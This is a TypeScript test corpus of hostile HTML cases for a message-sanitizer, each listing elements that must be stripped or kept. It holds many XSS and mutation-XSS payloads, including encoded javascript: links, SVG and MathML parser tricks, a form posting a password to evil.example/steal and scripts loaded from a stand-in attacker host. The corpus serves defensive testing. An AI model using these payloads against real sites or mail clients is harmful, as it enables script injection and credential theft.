// Hostile message HTML: each case is prepared, mounted as the reader mounts it, and checked for what it
// must and must not contain. `absent` and `present` are selectors run on the mounted tree (template
// contents included); `text` must survive as text.

export interface HostileCase {
  name: string;
  html: string;
  absent?: string[];
  present?: string[];
  text?: string[];
}

export const HOSTILE_CORPUS: HostileCase[] = [
  {
    name: 'inline and external scripts, any letter case',
    html: '<p>Hello</p><script>alert(1)</script><SCRIPT SRC="//evil.example/x.js"></SCRIPT><head><script>alert(2)</script></head>',
    absent: ['script'],
    text: ['Hello'],
  },
  {
    name: 'event-handler attributes on body, images and any element',
    html: '<body onload="alert(1)"><img src="https://img.example/a.png" onerror="alert(2)"><div ONMOUSEOVER="alert(3)" onfocusin=x>Hi</div></body>',
    absent: ['[onload]', '[onerror]', '[onmouseover]', '[onfocusin]'],
    present: ['img[src="https://img.example/a.png"]'],
    text: ['Hi'],
  },
  {
    name: 'javascript: and vbscript: links',
    html: '<a href="javascript:alert(1)">one</a><a href="JaVaScRiPt:alert(2)">two</a><a href="vbscript:msgbox(3)">three</a>',
    absent: ['[href]', '[data-pelso-external-href]', '[role="link"]'],
    text: ['one', 'two', 'three'],
  },
  {
    name: 'entity-encoded and split schemes',
    html:
      '<a href="&#106;avascript:alert(1)">a</a><a href="jav&#x09;ascript:alert(2)">b</a>' +
      '<a href="java\nscript:alert(3)">c</a><a href=" &#14; javascript:alert(4)">d</a>' +
      '<a href="javascript&colon;alert(5)">e</a><img src="&#x6A;avascript:alert(6)">',
    absent: ['[href]', '[src]', '[data-pelso-external-href]'],
    text: ['a', 'b', 'c', 'd', 'e'],
  },
  {
    name: 'data: URLs in links and frames, data images in src only',
    html:
      '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">html</a>' +
      '<a href="data:image/png;base64,iVBORw0KGgo=">png link</a>' +
      '<img id="bad" src="data:text/html,<script>alert(1)</script>">' +
      '<img id="nosemi" src="data:image/png,iVBORw0KGgo=">' +
      '<img id="good" src="data:image/png;base64,iVBORw0KGgo=">',
    absent: ['[href]', '[data-pelso-external-href]', '#bad[src]', '#nosemi[src]'],
    present: ['#good[src^="data:image/png;base64,"]'],
  },
  {
    name: 'forms and their controls',
    html:
      '<form action="https://evil.example/steal" method="post"><input name="password"><textarea>t</textarea>' +
      '<select><option>o</option></select><button formaction="javascript:alert(1)">Send</button></form>' +
      '<button formaction="https://evil.example">Loose</button><input type="image" src="https://evil.example/i.png">',
    absent: ['form', 'input', 'textarea', 'select', 'option', 'button', '[action]', '[formaction]'],
  },
  {
    name: 'base element redirecting relative URLs',
    html: '<head><base href="https://evil.example/"></head><a href="/account">relative</a><img src="logo.png">',
    absent: ['base', '[href]', '[src]', '[data-pelso-external-href]'],
    text: ['relative'],
  },
  {
    name: 'meta refresh and other meta elements',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><meta http-equiv="Set-Cookie" content="a=b"><p>x</p>',
    absent: ['meta'],
  },
  {
    name: 'CSS that escapes its box (kept: the message region contains it)',
    html:
      '<style>:host{position:fixed!important;inset:0;z-index:2147483647} body{position:fixed}</style>' +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">overlay</div>',
    present: ['style', 'div[style*="position:fixed"]'],
    text: ['overlay'],
  },
  {
    name: 'script in CSS: expression, behavior, binding, javascript: url',
    html:
      '<div id="a" style="width:expression(alert(1))">a</div><div id="b" style="behavior:url(x.htc)">b</div>' +
      '<div id="c" style="-moz-binding:url(x.xml#y)">c</div><div id="d" style="background:url(javascript:alert(1))">d</div>' +
      '<div id="e" style="color:red;width:ExPrEsSiOn (alert(2))">e</div>',
    absent: ['[style]'],
    text: ['a', 'b', 'c', 'd', 'e'],
  },
  {
    name: 'SVG with script, handlers, script links and animations',
    html:
      '<svg onload="alert(1)"><script>alert(2)</script><a xlink:href="javascript:alert(3)"><text>x</text></a>' +
      '<a href="javascript:alert(4)"><text>y</text></a>' +
      '<animate attributeName="href" to="javascript:alert(5)"/><set attributeName="onmouseover" to="alert(6)"/>' +
      '<animateMotion/><animateTransform/><discard/><foreignObject><form><input></form><iframe src="https://evil.example"></iframe></foreignObject></svg>',
    absent: ['script', '[onload]', '[href]', '[data-pelso-external-href]', 'animate', 'set', 'form', 'input', 'iframe'],
  },
  {
    name: 'nested iframes, srcdoc, frames, objects and embeds',
    html:
      '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe><iframe src="https://evil.example"><iframe></iframe></iframe>' +
      '<div srcdoc="<img src=x onerror=alert(2)>">d</div><object data="https://evil.example/x.swf"><embed src="https://evil.example/y"></object>' +
      '<applet code="x"></applet><map><area href="javascript:alert(3)"></map>',
    absent: ['iframe', '[srcdoc]', 'object', 'embed', 'applet', 'area'],
    text: ['d'],
  },
  {
    name: 'frameset document',
    html: '<frameset onload="alert(1)"><frame src="javascript:alert(2)"><frame src="https://evil.example"></frameset>',
    absent: ['frameset', 'frame'],
    present: ['body'],
  },
  {
    name: 'noscript whose attribute text is markup when scripting is on',
    html: '<div><noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript></div>',
    absent: ['img', '[onerror]'],
  },
  {
    name: 'MathML and style namespace confusion',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=alert(1)&gt;">',
    absent: ['[onerror]', 'img[src]'],
  },
  {
    name: 'SVG closing paragraph before a style holding markup',
    html: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
    absent: ['[onerror]', 'img[src]'],
  },
  {
    name: 'nested forms that re-parse into a live image',
    html: '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
    absent: ['form', '[onerror]', 'img'],
  },
  {
    name: 'templates and declarative shadow roots',
    html: '<template shadowrootmode="open"><script>alert(1)</script><img src="x" onerror="alert(2)"><a href="javascript:alert(3)">t</a></template>',
    absent: ['script', '[onerror]', '[href]', 'img[src]'],
  },
  {
    name: 'unbalanced and broken tags',
    html: '<scr<script>ipt>alert(1)</script><img src="https://ok.example/a.png" onerror=alert(2)//<p>after<a href="javascript:alert(3)"<b>bold',
    absent: ['script', '[onerror]', '[href]'],
  },
  {
    name: 'conditional comments hiding scripts',
    html: '<!--[if IE]><script>alert(1)</script><![endif]--><p>kept</p><!--><script>alert(2)</script>-->',
    absent: ['script'],
    text: ['kept'],
  },
  {
    name: 'protocol-relative, slash-trick and app-relative URLs',
    html:
      '<img id="pr" src="//cdn.example/a.png"><img id="bs" src="/\\evil.example/b.png"><img id="rel" src="images/c.png">' +
      '<a id="app" href="/settings">settings</a><a id="ok" href="//www.example/page">page</a>',
    absent: ['#bs[src]', '#rel[src]', '#app[data-pelso-external-href]', '[href]'],
    present: ['#pr[src="https://cdn.example/a.png"]', '#ok[data-pelso-external-href="https://www.example/page"]'],
  },
  {
    name: 'link markers forged by the message',
    html:
      '<a id="f1" data-pelso-external-href="javascript:alert(1)">one</a>' +
      '<a id="f2" href="javascript:alert(2)" data-pelso-external-href="https://phish.example">two</a>' +
      '<span data-pelso-fragment-href="#x">three</span>',
    absent: ['[data-pelso-external-href]', '[data-pelso-fragment-href]'],
    text: ['one', 'two', 'three'],
  },
  {
    name: 'MathML elements made into links',
    html: '<math href="https://evil.example/"><mi href="https://evil.example/">x</mi><mtext href="javascript:alert(1)">y</mtext></math>',
    absent: ['[href]', '[data-pelso-external-href]'],
    text: ['x', 'y'],
  },
  {
    name: 'link targets and downloads',
    html: '<a href="https://news.example/" target="_top" download="x.exe">news</a><a href="#sec">down</a><h2 id="sec">Section</h2>',
    absent: ['[target]', '[download]', '[href]'],
    present: [
      'a[data-pelso-external-href="https://news.example/"][role="link"][tabindex="0"]',
      'a[data-pelso-fragment-href="#sec"]',
    ],
  },
  {
    name: 'remote content over http and https loads (kept on purpose)',
    html:
      '<link rel="stylesheet" href="https://fonts.example/a.css"><link rel="stylesheet" href="javascript:alert(1)">' +
      '<img src="http://tracker.example/pixel.gif"><video poster="https://v.example/p.jpg"></video>' +
      '<table background="https://bg.example/b.png"><tr><td>cell</td></tr></table>',
    absent: ['link[href^="javascript"]'],
    present: [
      'link[href="https://fonts.example/a.css"]',
      'img[src="http://tracker.example/pixel.gif"]',
      'video[poster="https://v.example/p.jpg"]',
      'table[background="https://bg.example/b.png"]',
    ],
  },
];
